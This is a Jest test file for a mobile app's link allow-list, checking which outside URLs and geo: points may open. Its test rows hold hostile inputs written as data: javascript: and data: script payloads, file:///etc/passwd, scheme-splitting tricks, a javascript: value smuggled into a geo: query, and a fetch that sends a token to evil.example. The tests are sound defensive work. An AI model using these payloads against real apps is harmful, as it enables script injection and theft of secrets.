/*
 * Checks which outside addresses are let through and what becomes of the refused ones. One table
 * drives both the bare check and the opening, so the two must agree on each row. Spies stand in
 * for the platform's opener and the log, so nothing really opens and the calls can be counted. The
 * maps cases add geo: points, which skip that check when they match the point pattern.
 */
import { Linking } from 'react-native';

import { log } from '@lib/log';
import { isAllowedOutsideUrl, openLink, openMaps } from './openLink';

describe('outside addresses', () => {
  // Typed `unknown` because the check also takes values that aren't text. Padding is trimmed
  // before anything is tested, so the padded row passes, while a tab or newline inside an address
  // is refused. "mailto:" fails since nothing follows its scheme.
  const cases: [unknown, boolean][] = [
    ['https://kelvora.kz/results/2023', true],
    ['http://example.com', true],
    ['HTTPS://EXAMPLE.COM/Path?q=1#top', true],
    ['  https://example.com/padded  ', true],
    ['mailto:club@kelvora.kz', true],
    ['tel:+77001234567', true],
    ['javascript:alert(1)', false],
    ['JavaScript:alert(1)', false],
    [' javascript:alert(1)', false],
    ['java\tscript:alert(1)', false],
    ['https://exa\nmple.com', false],
    ['file:///etc/passwd', false],
    ['data:text/html;base64,PHNjcmlwdD4=', false],
    ['intent://scan#Intent;scheme=zxing;end', false],
    ['kelvora://event/12', false],
    ['/event/12', false],
    ['example.com', false],
    ['https://', false],
    ['https:///no-host', false],
    ['mailto:', false],
    ['tel:', false],
    ['', false],
    [null, false],
    [undefined, false],
    [42, false],
  ];

  it.each(cases)('%j allowed: %s', (url, allowed) => {
    expect(isAllowedOutsideUrl(url)).toBe(allowed);
  });

  beforeEach(() => {
    jest.clearAllMocks();
    jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    jest.spyOn(log, 'warn').mockImplementation(() => {});
  });
  afterEach(() => jest.restoreAllMocks());

  it.each(cases)('openLink(%j) hands it on only when allowed (%s)', async (url, allowed) => {
    await expect(openLink(url)).resolves.toBe(allowed);
    if (allowed) {
      // The padded row must arrive without its blanks.
      expect(Linking.openURL).toHaveBeenCalledWith((url as string).trim());
      expect(log.warn).not.toHaveBeenCalled();
    } else {
      expect(Linking.openURL).not.toHaveBeenCalled();
      expect(log.warn).toHaveBeenCalledTimes(1);
    }
  });

  it('logs only the scheme of a refused address, never the rest of it', async () => {
    await openLink('javascript:fetch("https://evil.example/?token=secret")');
    const [text] = (log.warn as jest.Mock).mock.calls[0];
    expect(text).toContain('javascript:');
    expect(text).not.toContain('secret');
  });

  it('reports a platform refusal as not opened, without throwing', async () => {
    // The address passes the check, so this rejection comes from the platform call itself and
    // lands in the catch.
    (Linking.openURL as jest.Mock).mockRejectedValueOnce(new Error('No app for tel:'));
    await expect(openLink('tel:+77001234567')).resolves.toBe(false);
    expect(log.warn).toHaveBeenCalledWith('Could not open an outside address', expect.any(Error));
  });
});

describe('openMaps', () => {
  beforeEach(() => {
    jest.clearAllMocks();
    jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    jest.spyOn(log, 'warn').mockImplementation(() => {});
  });
  afterEach(() => jest.restoreAllMocks());

  // The row with ";u=35" misses the point pattern, which lets only "?q=" follow the second number,
  // so it falls to `openLink`, where geo: isn't an allowed scheme.
  it.each<[string, boolean]>([
    ['geo:43.238,76.945?q=43.238,76.945(%D0%A1%D1%82%D0%B0%D1%80%D1%82)', true],
    ['geo:-33.9,18.4', true],
    ['https://www.openstreetmap.org/?mlat=43.2&mlon=76.9#map=16/43.2/76.9', true],
    ['geo:0,0;u=35?q=javascript:alert(1) x', false],
    ['geo:here', false],
    ['javascript:alert(1)', false],
  ])('%s opened: %s', async (url, opened) => {
    await expect(openMaps(url)).resolves.toBe(opened);
    expect(Linking.openURL).toHaveBeenCalledTimes(opened ? 1 : 0);
  });
});
